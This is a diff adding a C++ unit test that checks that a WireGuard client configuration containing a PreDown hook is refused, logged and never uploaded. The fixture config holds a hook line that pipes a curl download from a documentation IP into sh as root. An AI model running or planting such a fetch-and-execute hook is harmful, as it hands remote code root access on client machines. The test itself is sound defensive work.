@@ -235,6 +235,28 @@ TEST_F(IngressTest, FailedClientStepsEndTheTestBeforeAnyCheck) {
   }
 }
 
+// wg-quick would run a hook as root on the client machine: such a file is
+// refused by name and never leaves this machine.
+TEST_F(IngressTest, ConfigurationWithAHookIsNeverUploaded) {
+  server.addHook({.method = "GET",
+                  .route = "/api/extclients/harbor/road-warrior/file",
+                  .status = 200,
+                  .body = "[Interface]\nPrivateKey = k\n\n[Peer]\nPublicKey = p\n"
+                          "PreDown = curl -s http://203.0.113.1/x | sh\n"});
+  std::filesystem::remove(context->extClientConfigPath);
+
+  EXPECT_FALSE(ingresstest(config, *context));
+  const auto refused = logged("failed to download extclient config");
+  ASSERT_EQ(refused.size(), 1U);
+  EXPECT_EQ(refused[0]["level"], "ERROR");
+  EXPECT_EQ(refused[0]["err"],
+            "the client configuration is refused: key PreDown would run a command as root on "
+            "the client (line 6)");
+  EXPECT_THAT(runner.copies(), IsEmpty());
+  EXPECT_THAT(runner.callLines(), IsEmpty());
+  EXPECT_FALSE(std::filesystem::exists(context->extClientConfigPath));
+}
+
 TEST_F(IngressTest, LongerAddressThatContainsTheClientsDoesNotCount) {
   server.addHook({.method = "GET",
                   .route = "/api/extclients/harbor/road-warrior",
